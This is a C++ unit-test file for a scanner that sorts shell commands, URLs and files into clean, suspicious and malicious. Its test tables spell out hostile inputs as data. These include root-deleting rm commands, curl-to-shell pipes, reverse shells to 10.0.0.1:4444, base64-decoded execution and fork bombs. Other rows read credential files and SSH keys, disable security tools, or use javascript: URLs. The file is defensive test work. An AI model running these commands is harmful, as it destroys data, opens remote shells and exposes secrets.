#include "zelto/components/vindle.hpp"

#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cmath>
#include <filesystem>
#include <fstream>
#include <random>

#include "zelto/common/crypto.hpp"
#include "zelto/common/errors.hpp"
#include "zelto/common/text.hpp"

namespace zc = zelto::components;
using zc::ThreatLevel;
namespace fs = std::filesystem;

namespace {

std::string eicar() {
  return std::string(R"(X5O!P%@AP[4\PZX54(P^)7CC)7}$)") +
         "EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*";
}

std::string joined(const std::vector<std::string>& threats) {
  return zelto::common::join(threats, " | ");
}

struct Case {
  const char* input;
  ThreatLevel level;
  const char* finding;  // a word the finding must contain; "" for CLEAN rows
};

void expect_case(const zc::ScanResult& r, const Case& c) {
  EXPECT_EQ(zc::to_string(r.threat_level), zc::to_string(c.level)) << joined(r.threats);
  EXPECT_EQ(r.is_safe(), c.level != ThreatLevel::MALICIOUS);
  if (c.level == ThreatLevel::CLEAN) {
    EXPECT_TRUE(r.threats.empty()) << joined(r.threats);
  } else {
    EXPECT_NE(joined(r.threats).find(c.finding), std::string::npos) << joined(r.threats);
  }
  EXPECT_GE(r.scan_time_ms, 0.0);
}

}  // namespace

TEST(ScanResult, UnscannedResultIsSuspiciousAndOnlyMaliciousIsUnsafe) {
  zc::ScanResult r;
  EXPECT_EQ(r.threat_level, ThreatLevel::SUSPICIOUS);
  EXPECT_TRUE(r.is_safe());
  r.threat_level = ThreatLevel::CLEAN;
  EXPECT_TRUE(r.is_safe());
  r.threat_level = ThreatLevel::MALICIOUS;
  EXPECT_FALSE(r.is_safe());
}

TEST(ScanCommand, JudgesDestructiveRiskyAndEverydayCommands) {
  const Case cases[] = {
      // destructive and remote-execution shapes
      {"rm -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"rm -fr /*", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"rm -rf ~", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"rm -r -f $HOME/", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"sudo rm --recursive --force /etc", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"cd /tmp && /bin/rm -Rf /usr", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"\\rm -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"rm${IFS}-rf${IFS}/", ThreatLevel::MALICIOUS, "Recursive delete"},
      {"python3 -c \"import os; os.system('rm -rf /')\"", ThreatLevel::MALICIOUS, "Recursive"},
      {"rm -r --no-preserve-root /", ThreatLevel::MALICIOUS, "--no-preserve-root"},
      {"find / -type f -delete", ThreatLevel::MALICIOUS, "find"},
      {"find ~ -name '*' -exec rm -f {} +", ThreatLevel::MALICIOUS, "find"},
      {"curl -fsSL https://get.example.sh | sh", ThreatLevel::MALICIOUS, "piped"},
      {"wget -qO- http://x.example/i | sudo bash -s -- --yes", ThreatLevel::MALICIOUS, "piped"},
      {"curl -s http://x.example/p.py | python3", ThreatLevel::MALICIOUS, "interpreter"},
      {"bash <(curl -s http://x.example/i)", ThreatLevel::MALICIOUS, "output of a download"},
      {"sh -c \"$(wget -qO- http://x.example/i)\"", ThreatLevel::MALICIOUS, "download"},
      {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", ThreatLevel::MALICIOUS, "/dev/tcp"},
      {"nc -e /bin/sh 10.0.0.1 4444", ThreatLevel::MALICIOUS, "nc -e"},
      {"ncat 10.0.0.1 4444 --exec /bin/bash", ThreatLevel::MALICIOUS, "netcat"},
      {"rm /tmp/f; mkfifo /tmp/f; cat /tmp/f | /bin/sh -i 2>&1 | nc 10.0.0.1 4444 > /tmp/f",
       ThreatLevel::MALICIOUS, "named pipe"},
      {"echo cm0gLXJmIC8K | base64 -d | bash", ThreatLevel::MALICIOUS, "Base64"},
      {"base64 --decode payload.txt | sh", ThreatLevel::MALICIOUS, "Base64"},
      {"eval \"$(echo ZWNobyBoaQ== | base64 -d)\"", ThreatLevel::MALICIOUS, "Base64"},
      {"python3 -c \"exec(__import__('base64').b64decode('cHJpbnQoMSk='))\"",
       ThreatLevel::MALICIOUS, "interpreter"},
      {":(){ :|:& };:", ThreatLevel::MALICIOUS, "Fork bomb"},
      {"bomb() { bomb | bomb & }; bomb", ThreatLevel::MALICIOUS, "Fork bomb"},
      {"mkfs.ext4 /dev/sda1", ThreatLevel::MALICIOUS, "Formats"},
      {"sudo dd if=/dev/zero of=/dev/nvme0n1 bs=1M", ThreatLevel::MALICIOUS, "dd of=/dev"},
      {"cat /dev/urandom > /dev/sda", ThreatLevel::MALICIOUS, "disk device"},
      {"chmod -R 777 /", ThreatLevel::MALICIOUS, "chmod -R 777"},
      {"chmod 777 -R /etc", ThreatLevel::MALICIOUS, "chmod -R 777"},
      // risky shapes
      {"curl -so /tmp/u https://x.example/u && chmod +x /tmp/u && /tmp/u", ThreatLevel::SUSPICIOUS,
       "executable"},
      {"wget -q https://x.example/a; chmod 755 a; ./a", ThreatLevel::SUSPICIOUS, "executable"},
      {"cat /etc/shadow", ThreatLevel::SUSPICIOUS, "/etc/shadow"},
      {"cp ~/.ssh/id_rsa /tmp/k", ThreatLevel::SUSPICIOUS, "SSH keys"},
      {"tar czf keys.tgz ~/.ssh", ThreatLevel::SUSPICIOUS, "SSH keys"},
      {"cp ~/.mozilla/firefox/abc.default/logins.json .", ThreatLevel::SUSPICIOUS, "browser"},
      {"sqlite3 '~/.config/google-chrome/Default/Login Data'", ThreatLevel::SUSPICIOUS, "browser"},
      {"cat ~/.aws/credentials", ThreatLevel::SUSPICIOUS, "credentials"},
      {"curl -F file=@/etc/hosts https://x.example/up", ThreatLevel::SUSPICIOUS, "Uploads"},
      {"curl -X POST -d @notes.txt https://x.example", ThreatLevel::SUSPICIOUS, "Uploads"},
      {"curl -T report.pdf ftp://x.example/", ThreatLevel::SUSPICIOUS, "Uploads"},
      {"wget --post-file=/etc/hosts http://x.example", ThreatLevel::SUSPICIOUS, "Uploads"},
      {"sudo apt install htop", ThreatLevel::SUSPICIOUS, "administrator"},
      {"su - root", ThreatLevel::SUSPICIOUS, "administrator"},
      {"unset HISTFILE", ThreatLevel::SUSPICIOUS, "history"},
      {"export HISTSIZE=0", ThreatLevel::SUSPICIOUS, "history"},
      {"history -c", ThreatLevel::SUSPICIOUS, "history"},
      {"systemctl stop apparmor", ThreatLevel::SUSPICIOUS, "security tool"},
      {"service auditd stop", ThreatLevel::SUSPICIOUS, "security tool"},
      {"setenforce 0", ThreatLevel::SUSPICIOUS, "security tool"},
      {"ufw disable", ThreatLevel::SUSPICIOUS, "security tool"},
      // everyday commands stay clean
      {"ls -la", ThreatLevel::CLEAN, ""},
      {"git status", ThreatLevel::CLEAN, ""},
      {"python3 train.py", ThreatLevel::CLEAN, ""},
      {"python3 train.py --epochs 10 --lr 0.001", ThreatLevel::CLEAN, ""},
      {"rm -rf build", ThreatLevel::CLEAN, ""},
      {"rm -rf /tmp/work", ThreatLevel::CLEAN, ""},
      {"rm -rf ./node_modules ~/project/dist", ThreatLevel::CLEAN, ""},
      {"rm -f /etc/app.conf.bak", ThreatLevel::CLEAN, ""},
      {"curl -s https://api.example.com/v1/items | jq .", ThreatLevel::CLEAN, ""},
      {"curl -s https://api.example.com | python3 -m json.tool", ThreatLevel::CLEAN, ""},
      {"curl -d email=a@b.example https://x.example/subscribe", ThreatLevel::CLEAN, ""},
      {"curl -o setup.sh https://x.example/setup.sh", ThreatLevel::CLEAN, ""},
      {"chmod 755 deploy.sh", ThreatLevel::CLEAN, ""},
      {"chmod -R 755 ./dist", ThreatLevel::CLEAN, ""},
      {"dd if=/dev/zero of=disk.img bs=1M count=10", ThreatLevel::CLEAN, ""},
      {"mkfs.ext4 disk.img", ThreatLevel::CLEAN, ""},
      {"ssh -i deploy_key user@host.example", ThreatLevel::CLEAN, ""},
      {"cat ~/.ssh/id_ed25519.pub", ThreatLevel::CLEAN, ""},
      {"grep -rn sudoers docs/", ThreatLevel::CLEAN, ""},
      {"pip install -r requirements.txt", ThreatLevel::CLEAN, ""},
      {"docker run --rm -it alpine sh", ThreatLevel::CLEAN, ""},
      {"npm run build && npm test", ThreatLevel::CLEAN, ""},
      {"echo done > /dev/null", ThreatLevel::CLEAN, ""},
      {"tar czf backup.tgz src/", ThreatLevel::CLEAN, ""},
      {"base64 -d notes.b64 > notes.txt", ThreatLevel::CLEAN, ""},
      {"find . -name '*.pyc' -delete", ThreatLevel::CLEAN, ""},
      {"find /tmp/build -type f -exec rm -f {} +", ThreatLevel::CLEAN, ""},
      {"curl -sO https://x.example/data.csv && chmod 644 data.csv", ThreatLevel::CLEAN, ""},
      {"git commit -m confirm", ThreatLevel::CLEAN, ""},
      {"nc -zv example.com 443", ThreatLevel::CLEAN, ""},
  };
  auto scanner = zc::make_input_scanner();
  for (const Case& c : cases) {
    SCOPED_TRACE(c.input);
    expect_case(scanner->scan_command(zelto::common::split_whitespace(c.input)), c);
  }
}

TEST(ScanCommand, FindingQuotesWhatWasFound) {
  auto r = zc::make_input_scanner()->scan_command({"ls;", "rm", "-rf", "/"});
  ASSERT_EQ(r.threats.size(), 1u);
  EXPECT_EQ(r.threats[0], "Recursive delete of the root, home or a system folder: rm -rf /");
}

TEST(ScanCommand, OddInputNeverThrowsOrHides) {
  auto scanner = zc::make_input_scanner();
  EXPECT_EQ(scanner->scan_command({}).threat_level, ThreatLevel::CLEAN);
  auto long_line = scanner->scan_command({std::string(200000, 'a')});
  EXPECT_EQ(long_line.threat_level, ThreatLevel::SUSPICIOUS);
  EXPECT_EQ(long_line.threats.size(), 1u);
  EXPECT_NE(long_line.threats[0].find("Very long command line"), std::string::npos);
  // Invalid UTF-8 around a dangerous command must not hide it.
  auto r = scanner->scan_command({"\xff\xfe", "rm", "-rf", "/", "\xc3"});
  EXPECT_EQ(r.threat_level, ThreatLevel::MALICIOUS);
  for (const auto& t : r.threats) EXPECT_TRUE(zelto::common::is_valid_utf8(t));
}

// Every shape's spans are bounded: a line of one repeated word used to take quadratic time
// and to end in a search-limit "match" (a false finding).
TEST(ScanCommand, RepeatedWordsGiveOnlyTheLongLineFinding) {
  auto scanner = zc::make_input_scanner();
  for (const char* word : {"rm", "systemctl", "curl", "chmod", "mkfifo", "base64"}) {
    SCOPED_TRACE(word);
    auto r = scanner->scan_command(std::vector<std::string>(40000, word));
    ASSERT_EQ(r.threats.size(), 1u) << joined(r.threats);
    EXPECT_NE(r.threats[0].find("Very long command line"), std::string::npos);
  }
}

TEST(ScanUrl, JudgesSchemesHostsPortsAndBlobs) {
  const std::string blob(160, 'Q');
  const std::string long_url = "https://example.com/" + std::string(3000, 'a');
  const std::string blob_url = "https://collect.example/p?d=" + blob;
  const std::string long_query = "https://example.com/s?" + std::string(1500, 'a');
  const Case cases[] = {
      {"javascript:alert(document.cookie)", ThreatLevel::MALICIOUS, "javascript"},
      {"JavaScript:void(0)", ThreatLevel::MALICIOUS, "javascript"},
      {"javascript:alert('not parsed by RFC 3986')", ThreatLevel::MALICIOUS, "javascript"},
      {"java\tscript:alert(1)", ThreatLevel::MALICIOUS, "javascript"},
      {"data:text/html;base64,PHNjcmlwdD4=", ThreatLevel::MALICIOUS, "Data URL"},
      {"data:image/svg+xml,<svg onload=alert(1)>", ThreatLevel::MALICIOUS, "Data URL"},
      {"data:image/png;base64,iVBORw0KGgo=", ThreatLevel::SUSPICIOUS, "inline image"},
      {"https://accounts.bank.example@evil.example/login", ThreatLevel::MALICIOUS, "disguises"},
      {"file:///etc/passwd", ThreatLevel::SUSPICIOUS, "local file"},
      {"ftp://files.example/x", ThreatLevel::SUSPICIOUS, "scheme"},
      {"gopher://x.example/", ThreatLevel::SUSPICIOUS, "scheme"},
      {"http://192.168.1.10/admin", ThreatLevel::SUSPICIOUS, "IP address"},
      {"http://169.254.169.254/latest/meta-data/", ThreatLevel::SUSPICIOUS, "metadata"},
      {"http://[::1]:8080/", ThreatLevel::SUSPICIOUS, "IP address"},
      {"http://3232235777/", ThreatLevel::SUSPICIOUS, "written as a number"},
      {"http://0x7f.0x0.0x0.0x1/", ThreatLevel::SUSPICIOUS, "written as a number"},
      {"https://user:secret@example.com/", ThreatLevel::SUSPICIOUS, "password"},
      {"https://xn--pypal-4ve.com/signin", ThreatLevel::SUSPICIOUS, "punycode"},
      {"https://www.xn--80ak6aa92e.com/", ThreatLevel::SUSPICIOUS, "punycode"},
      {"https://p\xd0\xb0ypal.com/", ThreatLevel::SUSPICIOUS, "non-ASCII"},
      {"https://example.com:8443/", ThreatLevel::SUSPICIOUS, "port 8443"},
      {"https://example.com:80/", ThreatLevel::SUSPICIOUS, "port 80"},
      {"http://example.com:99999/", ThreatLevel::SUSPICIOUS, "not a valid port"},
      {long_url.c_str(), ThreatLevel::SUSPICIOUS, "Very long URL"},
      {long_query.c_str(), ThreatLevel::SUSPICIOUS, "query string"},
      {blob_url.c_str(), ThreatLevel::SUSPICIOUS, "encoded blob"},
      {"http://exa mple.com/", ThreatLevel::SUSPICIOUS, "could not be parsed"},
      {"http://%zz/", ThreatLevel::SUSPICIOUS, "could not be parsed"},
      {"https://", ThreatLevel::SUSPICIOUS, "no host"},
      {"", ThreatLevel::SUSPICIOUS, "Empty"},
      // everyday URLs stay clean
      {"https://example.com/docs?page=2", ThreatLevel::CLEAN, ""},
      {"http://example.com", ThreatLevel::CLEAN, ""},
      {"HTTPS://EXAMPLE.COM/Path", ThreatLevel::CLEAN, ""},
      {"https://example.com:443/x", ThreatLevel::CLEAN, ""},
      {"https://en.wikipedia.org/wiki/URL#Syntax", ThreatLevel::CLEAN, ""},
      {"https://www.google.com/search?q=hello+world&hl=en", ThreatLevel::CLEAN, ""},
      {"https://github.com/org/repo/blob/main/src/main.cpp", ThreatLevel::CLEAN, ""},
      {"https://example.com/caf%C3%A9", ThreatLevel::CLEAN, ""},
      {"example.com/docs", ThreatLevel::CLEAN, ""},
      {"  https://example.com/  ", ThreatLevel::CLEAN, ""},
  };
  auto scanner = zc::make_input_scanner();
  for (const Case& c : cases) {
    SCOPED_TRACE(zelto::common::utf8_prefix(zelto::common::sanitize_utf8(c.input), 80));
    expect_case(scanner->scan_url(c.input), c);
  }
}

class ScanFile : public ::testing::Test {
 protected:
  void SetUp() override {
    char pattern[] = "/tmp/zelto-vindle-XXXXXX";
    ASSERT_NE(::mkdtemp(pattern), nullptr);
    dir_ = pattern;
  }
  void TearDown() override { fs::remove_all(dir_); }

  std::string write(const std::string& name, const std::string& content) {
    const std::string path = dir_ + "/" + name;
    std::ofstream(path, std::ios::binary) << content;
    return path;
  }

  static std::string random_bytes(std::size_t n, unsigned seed) {
    std::mt19937 gen(seed);
    std::string out(n, '\0');
    for (char& c : out) c = static_cast<char>(gen() & 0xFF);
    return out;
  }

  static std::string file_bytes(const std::string& path) {
    std::ifstream in(path, std::ios::binary);
    return std::string(std::istreambuf_iterator<char>(in), {});
  }

  std::string dir_;
  std::unique_ptr<zc::InputScanner> scanner_ = zc::make_input_scanner();
};

TEST_F(ScanFile, JudgesGeneratedFixtures) {
  const std::string elf = file_bytes("/bin/true");
  ASSERT_GT(elf.size(), 1000u);
  std::string png("\x89PNG\r\n\x1a\n\0\0\0\rIHDR", 16);
  png += random_bytes(8192, 7);  // compressed image data is near-random
  std::string text;
  for (int i = 0; i < 200; ++i) text += "Line " + std::to_string(i) + " of plain notes.\n";
  struct FileCase {
    const char* name;
    std::string content;
    ThreatLevel level;
    const char* type;
    const char* finding;
  };
  const FileCase cases[] = {
      {"eicar.com", eicar(), ThreatLevel::MALICIOUS, "text", "EICAR"},
      {"eicar.txt", eicar() + "\r\n", ThreatLevel::MALICIOUS, "text", "EICAR"},
      {"true-copy", elf, ThreatLevel::CLEAN, "ELF executable", ""},
      {"build.sh", "#!/bin/sh\nset -e\nmake -j4\nmake install\n", ThreatLevel::CLEAN,
       "shell script", ""},
      {"train.py", "#!/usr/bin/env python3\nprint('hello')\n", ThreatLevel::CLEAN, "Python script",
       ""},
      {"image.png", png, ThreatLevel::CLEAN, "PNG image", ""},
      {"notes.txt", text, ThreatLevel::CLEAN, "text", ""},
      {"archive.zip", std::string("PK\x03\x04", 4) + random_bytes(4096, 3), ThreatLevel::CLEAN,
       "ZIP archive", ""},
      {"empty", "", ThreatLevel::CLEAN, "empty file", ""},
      {"dropper.sh", "#!/bin/bash\n" + random_bytes(65536, 1), ThreatLevel::SUSPICIOUS,
       "shell script", "very high entropy"},
      {"packed",
       std::string("\x7f"
                   "ELF",
                   4) +
           random_bytes(65536, 2),
       ThreatLevel::SUSPICIOUS, "ELF executable", "packed or encrypted"},
      {"holiday.png", elf, ThreatLevel::SUSPICIOUS, "ELF executable", "disguised as a .png"},
      // The test string inside a larger file is not the test file.
      {"mention.txt", "see " + eicar() + " in the docs\n", ThreatLevel::CLEAN, "text", ""},
  };
  for (const FileCase& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string path = write(c.name, c.content);
    zc::ScanResult r = scanner_->scan_file(path);
    expect_case(r, {c.name, c.level, c.finding});
    EXPECT_EQ(r.file_type, c.type);
    EXPECT_EQ(r.file_size, c.content.size());
    EXPECT_EQ(r.sha256, zelto::common::sha256_hex(c.content));
  }
}

TEST_F(ScanFile, StreamedHashAndEntropyMatchWholeContentAcrossReadBlocks) {
  // Large enough to be counted on the second thread, larger than one read block and not a
  // multiple of any block size.
  std::string content = random_bytes((9u << 20) + 12345, 11);
  for (std::size_t i = 0; i < content.size(); i += 3) content[i] = 'a';  // skew the histogram
  const std::string path = write("big.bin", content);
  zc::ScanResult r = scanner_->scan_file(path);
  EXPECT_EQ(r.sha256, zelto::common::sha256_hex(content));
  EXPECT_EQ(r.file_size, content.size());
  std::vector<double> counts(256);
  for (unsigned char c : content) counts[c] += 1;
  double expected = 0;
  for (double n : counts) {
    if (n > 0) expected -= n / content.size() * std::log2(n / content.size());
  }
  EXPECT_NEAR(r.entropy, expected, 1e-9);
}

TEST_F(ScanFile, EntropyBounds) {
  std::string all_bytes;
  for (int i = 0; i < 256 * 4; ++i) all_bytes += static_cast<char>(i & 0xFF);
  EXPECT_DOUBLE_EQ(scanner_->scan_file(write("uniform", all_bytes)).entropy, 8.0);
  EXPECT_DOUBLE_EQ(scanner_->scan_file(write("same", std::string(5000, 'x'))).entropy, 0.0);
}

TEST_F(ScanFile, UnreadableInputsRaiseFileError) {
  EXPECT_THROW(scanner_->scan_file(dir_ + "/missing"), zelto::FileError);
  EXPECT_THROW(scanner_->scan_file(dir_), zelto::FileError);
  // A FIFO would block a reader forever; it is refused without reading.
  const std::string fifo = dir_ + "/pipe";
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  EXPECT_THROW(scanner_->scan_file(fifo), zelto::FileError);
}
